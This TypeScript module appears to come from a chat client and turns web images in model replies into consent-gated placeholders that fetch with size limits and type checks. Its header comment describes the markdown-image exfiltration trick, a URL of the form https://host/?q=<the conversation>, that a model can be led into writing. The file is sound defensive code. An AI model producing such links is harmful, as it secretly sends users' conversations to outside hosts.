/**
 * Web images in replies load only with the user's consent: a model can be led to write
 * `![](https://host/?q=<the conversation>)`, and loading it would send that text away. Such an
 * image renders as a placeholder link naming the image's host; pressing it (or the setting
 * that loads them automatically) fetches the image through the host and shows it from memory;
 * an image over the image limit is not taken.
 */
import { readAllBytes } from '../../../core/bytes.ts';
import { mediaTexts } from '../../../core/l10n/texts/media.ts';
import { Runtime } from '../../../core/runtime.ts';
import { Stores } from '../../../data/store/stores.ts';
import { IMAGE_LIMIT, sniffImage } from '../../../engine/image-files.ts';

/** The attribute of a placeholder that holds the image's address. */
const attr = 'data-md-img';

/** The placeholder HTML of the web image `src` (escaped by `esc`). */
export function placeholderHtml(src: string, alt: string, esc: (s: string) => string): string {
  let host = src;
  try {
    host = new URL(src).host;
  } catch {}
  return (
    `<a class="md-img-ph" href="${esc(src)}" ${attr}="${esc(src)}" title="${esc(alt)}">` +
    `<span class="md-img-host">${esc(host)}</span> ${esc(mediaTexts.loadImage)}</a>`
  );
}

const loaded = new Map<string, Promise<string>>();
const shown = new Map<string, string>();

/** Fetches `url` once per run and gives an in-memory address of the image. */
function fetchImage(url: string): Promise<string> {
  let job = loaded.get(url);
  if (!job) {
    job = (async () => {
      const res = await Runtime.platform.http.request({ method: 'GET', url });
      if (res.status < 200 || res.status > 299) {
        await res.body.cancel().catch(() => {});
        throw new Error(`Image(${url}): HTTP ${res.status}`);
      }
      // An image without end stops at the limit instead of filling the page's memory.
      const bytes = await readAllBytes(res.body, { limit: IMAGE_LIMIT, what: `Image(${url})` });
      const type = sniffImage(bytes);
      if (type === null) throw new Error(`Image(${url}): HTTP ${res.status}`);
      const blob = URL.createObjectURL(new Blob([new Uint8Array(bytes)], { type }));
      shown.set(url, blob);
      return blob;
    })();
    // A failure is not kept: the next press tries again.
    job.catch(() => loaded.delete(url));
    loaded.set(url, job);
  }
  return job;
}

function swap(ph: Element, blob: string): void {
  if (!ph.isConnected) return;
  const img = document.createElement('img');
  img.src = blob;
  img.alt = ph.getAttribute('title') ?? '';
  img.className = 'md-img';
  ph.replaceWith(img);
}

/** Loads the image of placeholder `ph` (a press on it) and puts it in its place. */
export async function loadPlaceholder(ph: Element): Promise<void> {
  const url = ph.getAttribute(attr);
  if (!url) return;
  ph.setAttribute('aria-busy', 'true');
  try {
    swap(ph, await fetchImage(url));
  } catch (e) {
    ph.removeAttribute('aria-busy');
    Runtime.ui.showSnackBar(String(e instanceof Error ? e.message : e));
  }
}

/** The placeholder a click landed on, if any. */
export function placeholderAt(target: EventTarget | null): Element | null {
  return (target as Element | null)?.closest?.(`a[${attr}]`) ?? null;
}

/** The setting; off where no stores are open (a view shown on its own). */
function autoLoad(): boolean {
  try {
    return Stores.setting.autoLoadImages.fetch();
  } catch {
    return false;
  }
}

/**
 * After a render, for the nodes it added (placed in the page): images already loaded show at once; the others load now when the setting
 * says so, else stay placeholders.
 */
export function showReplyImages(nodes: Iterable<Node>): void {
  const phs: Element[] = [];
  for (const n of nodes) {
    if (!(n instanceof Element)) continue;
    if (n.matches(`a[${attr}]`)) phs.push(n);
    phs.push(...n.querySelectorAll(`a[${attr}]`));
  }
  if (phs.length === 0) return;
  const auto = autoLoad();
  for (const ph of phs) {
    const url = ph.getAttribute(attr)!;
    const blob = shown.get(url);
    if (blob) swap(ph, blob);
    else if (auto)
      void fetchImage(url).then(
        (b) => swap(ph, b),
        () => {},
      );
  }
}
